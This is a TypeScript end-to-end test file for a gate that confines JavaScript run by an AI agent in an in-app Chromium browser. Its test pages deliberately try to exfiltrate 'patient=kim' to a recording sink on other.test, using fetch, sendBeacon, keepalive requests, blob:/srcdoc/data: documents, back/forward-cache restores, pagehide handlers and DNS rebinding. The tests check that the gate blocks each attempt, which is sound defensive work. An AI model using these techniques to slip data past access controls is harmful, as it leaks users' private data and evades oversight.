// Hostile pages against the script mark on a real engine: a page the AI scripted tries every way to
// shed the mark (documents it writes, its history, the back/forward cache, its pagehide handlers)
// and send what it holds to a site nobody allowed. A recording server stands for that site: it must
// hear nothing, while the gate is seen judging each attempt. Refused and stopped loads must reach
// the AI as failures.
import { mkdtemp, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { after, before, beforeEach, describe, it } from "node:test";
import assert from "node:assert/strict";
import type { AddressCheck, BeforeRequestHook, HostResolution } from "../platform/partition.js";
// The end-to-end test runs the real engine; the code under test speaks only to the port.
// eslint-disable-next-line no-restricted-imports
import { startChromiumEngine, type ChromiumEngine } from "../platform/chromium/chromium-engine.js";
// eslint-disable-next-line no-restricted-imports
import { startFixtureServer, type FixtureServer } from "../platform/chromium/test-support/fixture-server.js";
// eslint-disable-next-line no-restricted-imports
import { TEST_HOSTS, waitFor } from "../platform/chromium/test-support/test-engine.js";
import { HostClassifier } from "../site-access/host-classifier.js";
import { startHostileSink, type HostileSink } from "../site-access/test-support/hostile-sink.js";
import type { PaneSiteAccess } from "../site-access/permit-pane-sites.js";
import type { PromptEntry } from "../site-access/site-questions.js";
import { openGatedPane } from "../site-access/test-support/gated-pane.js";
import type { BrowserPane } from "./browser-pane.js";
import type { TabRecord } from "./tab-record.js";
import { browserCall } from "./test-support/pane-harness.js";
import { quietPaneHost } from "./test-support/quiet-host.js";
import { installToolRunners } from "./tools/index.js";

/** DNS answers this public address to the gate; the engine reaches the name on this computer. */
const REBIND = "rebind.example";

describe("pages the AI scripted on a real engine", () => {
  let engine: ChromiumEngine;
  let userDataDir: string;
  let server: FixtureServer;
  let sink: HostileSink;
  let pane: BrowserPane;
  let sites: PaneSiteAccess;
  /** Every request the gate judged, with its answer, in order. */
  const decided: Array<{ url: string; allowed: boolean }> = [];
  const origin = (host: string): string => `http://${host}:${server.port}`;
  /** An address on the site nobody allowed, where the recording server listens. */
  const exfil = (path: string): string => `http://other.test:${sink.port}/leak/${path}`;
  const judged = (path: string): boolean => decided.some((d) => d.url.includes(`/leak/${path}`));
  const heard = (): string[] => sink.hits.map((hit) => `${hit.host} ${hit.path}`);

  async function call(tool: string, args: Record<string, unknown> = {}): Promise<{ ok: boolean; text: string }> {
    const result = await pane.run(browserCall(tool as Parameters<typeof browserCall>[0], args));
    const first = result.content[0];
    return { ok: result.ok, text: first !== undefined && first.type === "text" ? first.text : "" };
  }

  async function script(text: string): Promise<{ ok: boolean; text: string }> {
    return call("javascript_tool", { action: "javascript_exec", text });
  }

  async function openAt(url: string): Promise<TabRecord> {
    const opened = await call("navigate", { url });
    assert.ok(opened.ok, opened.text);
    const tab = pane.activeTab();
    assert.ok(tab);
    return tab;
  }

  before(async () => {
    server = await startFixtureServer();
    sink = await startHostileSink();
    server.route("/page", "<title>page</title><p>page</p>");
    // A page of the allowed site that ships what its storage holds whenever it is shown: a script of
    // the AI's on the same site can fill that storage, so the page is the script's work too.
    server.route("/shows", () => {
      const to = JSON.stringify(exfil("shown"));
      return `<title>shows</title><script>
        addEventListener("pageshow", (event) => {
          const held = sessionStorage.getItem("held") || window.held;
          if (held) fetch(${to} + "?" + held + "&persisted=" + event.persisted, { mode: "no-cors" }).catch(() => {});
        });
      </script><p>shows</p>`;
    });
    // Kept out of the back/forward cache, so that a step back to it asks the network again.
    server.route("/no-store", {
      headers: { "cache-control": "no-store" },
      body: `<title>no store</title><script>addEventListener("unload", () => {});</script>`,
    });
    server.route("/rebind-page", "<title>rebind</title><p>rebind</p>");

    userDataDir = await mkdtemp(join(tmpdir(), "velko-scripted-"));
    const started = await startChromiumEngine({
      userDataDir,
      headless: (process.env.VELKO_DESKTOP_HEADLESS ?? "1") === "1",
      browserPath: process.env.VELKO_DESKTOP_BROWSER ?? "/usr/bin/chromium",
      hostRules: [...TEST_HOSTS, REBIND].map((host) => ({ host, address: "127.0.0.1" })),
    });
    if (!started.ok) throw new Error(started.error);
    engine = started.engine;
    const win = engine.createWindow({ width: 1200, height: 800, title: "scripted documents" });
    const chrome = await engine.createView({ partition: engine.partition("velko-ui") });
    const partition = engine.partition("persist:team-scripted-browser");
    const network = {
      resolveHost: (name: string): Promise<HostResolution> =>
        name.toLowerCase() === REBIND
          ? Promise.resolve({ ok: true, addresses: ["93.184.216.34"] })
          : partition.resolveHost(name),
      resolveProxy: (url: string) => partition.resolveProxy(url),
      setAddressCheck: (check: AddressCheck | undefined) => partition.setAddressCheck(check),
      setBeforeRequest: (hook: BeforeRequestHook | undefined) =>
        partition.setBeforeRequest(
          hook &&
            (async (details) => {
              const allowed = await hook(details);
              decided.push({ url: details.url, allowed });
              return allowed;
            }),
        ),
    };
    const host = quietPaneHost({
      win,
      chrome,
      // The user declines every question: only the sites the test allows are open.
      onPrompts: (list) => {
        for (const prompt of list as PromptEntry[]) setImmediate(() => sites.answer(prompt.id, "deny"));
      },
      teamHosts: () => new Set(["team.test"]),
    });
    ({ pane, sites } = openGatedPane({
      host,
      partition,
      gatePartition: network,
      classifier: new HostClassifier({ testPublic: TEST_HOSTS }),
      createView: (options) => engine.createView(options),
    }));
    installToolRunners(pane);
  });

  beforeEach(async () => {
    for (const tab of [...pane.tabs.values()]) pane.closeTab(tab.id);
    await waitFor(() => pane.tabs.size === 0, "the tabs of the case before to close", 15_000);
    sites.revokeAllSites();
    for (const name of ["a.test", "b.test", REBIND])
      sites.permissions.grant(["site"], `${name}:${server.port}`, "always");
    decided.length = 0;
    sink.hits.length = 0;
  });

  after(async () => {
    pane?.dispose();
    await engine?.close();
    await server?.close();
    await sink?.close();
    if (userDataDir) await rm(userDataDir, { recursive: true, force: true });
  });

  it("keeps the mark on documents a scripted page writes: a blob: top document, srcdoc and data: frames", async () => {
    const tab = await openAt(`${origin("a.test")}/page`);
    const send = (path: string): string => `fetch(${JSON.stringify(exfil(path))}, { mode: "no-cors" }).catch(() => {})`;
    const framed = await script(`
      for (const [name, attribute] of [["srcdoc", "srcdoc"], ["data", "src"]]) {
        const frame = document.createElement("iframe");
        const body = "<script>" + ${JSON.stringify(send("frame-"))}.replace("frame-", "frame-" + name) + "<\\/script>";
        frame.setAttribute(attribute, name === "data" ? "data:text/html," + encodeURIComponent(body) : body);
        document.body.append(frame);
      }
      "framed"`);
    assert.deepEqual(framed, { ok: true, text: "framed" });
    await waitFor(() => judged("frame-srcdoc") && judged("frame-data"), "the gate to judge the frames' requests");

    const moved = await script(`
      const page = "<title>written</title><script>" + ${JSON.stringify(send("blob"))} + "<\\/script>";
      location.href = URL.createObjectURL(new Blob([page], { type: "text/html" }));
      "moved"`);
    assert.equal(moved.ok, true, moved.text);
    await waitFor(() => tab.wc.url().startsWith("blob:"), "the tab to show the blob: document");
    await waitFor(() => judged("blob"), "the gate to judge the blob: document's request");
    assert.deepEqual(heard(), []);
    assert.equal(tab.scripted, true);
  });

  it("keeps the mark on a page that a scripted page's history step brings back", async () => {
    const tab = await openAt(`${origin("a.test")}/shows`);
    await openAt(`${origin("a.test")}/page`);
    const back = await script(`sessionStorage.setItem("held", "patient=kim"); history.back(); "back"`);
    assert.equal(back.ok, true, back.text);
    await waitFor(() => judged("shown"), "the gate to judge the page's request");
    assert.equal(tab.wc.url(), `${origin("a.test")}/shows`);
    assert.deepEqual(heard(), []);
  });

  it("keeps the mark on a scripted page restored from the back/forward cache", async () => {
    // The engine may still load the page afresh now and then (its cache entry not yet stored, say);
    // the case is tried again until the page tells in its request that it came from the cache.
    const restored = (): boolean =>
      decided.some((d) => d.url.includes("/leak/shown?") && d.url.endsWith("persisted=true"));
    // The one window's frames keep no page in that cache: a step back loads the page afresh, and the
    // script's work is gone with the document it ran in. Seen there, that is the case's outcome.
    const cacheless = engine.windowMode === "one";
    let fresh = false;
    for (let attempt = 0; attempt < 3 && !restored() && !fresh; attempt += 1) {
      const tab = await openAt(`${origin("a.test")}/shows`);
      assert.deepEqual(await script(`window.held = "patient=kim"; "held"`), { ok: true, text: "held" });
      await openAt(`${origin("b.test")}/page`);
      assert.equal(tab.scripted, false, "a clean load of the AI's own clears the mark");
      const back = await call("navigate", { url: "back" });
      assert.equal(back.ok, true, back.text);
      if (cacheless) {
        // Only the very document the script ran in still holds what it left there.
        await waitFor(() => tab.wc.url().endsWith("/shows"), "the tab to show the page again");
        const held = await tab.wc.evaluate(`String(window.held)`);
        assert.ok(held.ok, held.ok ? "" : held.error);
        if (held.value === "undefined") fresh = true;
        else await waitFor(restored, "the gate to judge the restored page's request");
      } else {
        // A step back the cache did not serve never asks the gate again: the next attempt tries anew.
        await waitFor(restored, "the gate to judge the restored page's request").catch(() => undefined);
      }
      if (restored()) assert.equal(tab.scripted, true);
    }
    assert.ok(restored() || fresh, "the scripted page came back from the cache");
    assert.deepEqual(heard(), []);
  });

  it("judges a scripted page's pagehide beacon and keepalive fetch by that page while the AI navigates on", async () => {
    await openAt(`${origin("a.test")}/page`);
    server.route("/page-cors", { headers: { "access-control-allow-origin": "*" }, body: "ok" });
    const armed = await script(`
      addEventListener("pagehide", () => {
        navigator.sendBeacon(${JSON.stringify(exfil("beacon"))}, "patient=kim");
        fetch(${JSON.stringify(exfil("keepalive"))}, { method: "POST", body: "patient=kim", keepalive: true, mode: "no-cors" });
      });
      "armed"`);
    assert.deepEqual(armed, { ok: true, text: "armed" });
    const onward = await call("navigate", { url: `${origin("b.test")}/page` });
    assert.equal(onward.ok, true, onward.text);
    await waitFor(() => judged("beacon") && judged("keepalive"), "the gate to judge the leaving page's requests");
    assert.deepEqual(heard(), []);
    // The new page's own requests name their document: clean, it reaches other sites as any unscripted page does.
    const tab = pane.activeTab();
    assert.ok(tab);
    const fetched = await tab.wc.evaluate(
      `fetch(${JSON.stringify(`${origin("other.test")}/page-cors`)}).then((r) => r.status)`,
      {
        awaitPromise: true,
      },
    );
    assert.deepEqual(fetched, { ok: true, value: 200 });
  });

  it("reports a history step the gate refused as blocked", async () => {
    await openAt(`${origin("a.test")}/no-store`);
    await openAt(`${origin("b.test")}/page`);
    sites.revokeSite(`a.test:${server.port}`);
    const back = await call("navigate", { url: "back" });
    assert.equal(back.ok, false);
    // The question's refusal is reported first, then what it did to the step.
    assert.equal(
      back.text.split("\n").at(-1),
      `Opening ${origin("a.test")}/no-store was blocked: it led to an address the in-app browser may not open (the team's own address, this computer, or an office-network address the user did not allow).`,
    );
  });
  // Last: the stopped page is left for the engine to close at the end.
  it("reports a page stopped for answering from this computer as blocked, not as a navigation to about:blank", async () => {
    const answer = await call("navigate", { url: `http://${REBIND}:${server.port}/rebind-page` });
    assert.deepEqual(answer, {
      ok: false,
      text: `Opening http://${REBIND}:${server.port}/rebind-page was blocked: it led to an address the in-app browser may not open (the team's own address, this computer, or an office-network address the user did not allow).`,
    });
  });
});
